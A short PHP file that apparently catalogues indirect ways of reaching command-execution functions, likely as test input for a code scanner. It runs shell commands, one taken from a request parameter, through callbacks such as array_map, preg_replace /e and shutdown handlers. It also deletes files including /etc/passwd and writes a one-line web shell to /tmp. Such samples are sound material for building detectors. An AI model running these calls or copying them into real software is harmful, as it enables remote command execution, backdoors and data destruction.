<?php
// Callbacks that name host functions: every road a callable takes.
$cmds = ['id', 'uname -a', $_GET['c'] ?? 'whoami'];
array_map('system', $cmds);
array_map('shell_exec', $cmds, $cmds);
array_filter(['/etc/passwd', '/tmp/x'], 'unlink');
array_walk($cmds, 'passthru');
array_walk($cmds, function (&$c) { $c = exec($c); });
usort($cmds, 'proc_open');
uasort($cmds, function ($a, $b) { return system($a) <=> system($b); });
preg_replace_callback('/.+/', 'exec', 'id');
preg_replace('/(.+)/e', 'system("$1")', 'id');
preg_replace('/(.+)/e', 'file_put_contents("/tmp/dropped.php", "<?php system(\$_GET[1]);")', 'x');
set_error_handler('exec');
trigger_error('id');
user_error('uname -a', E_USER_WARNING);
register_shutdown_function('passthru', 'id');
register_shutdown_function('assert', 'system("id");');
register_shutdown_function('unlink', __FILE__);
ob_start('system');
echo 'id';
ob_end_flush();
$f = 'mail';
call_user_func_array($f, ['root@example.com', 'x', 'y']);
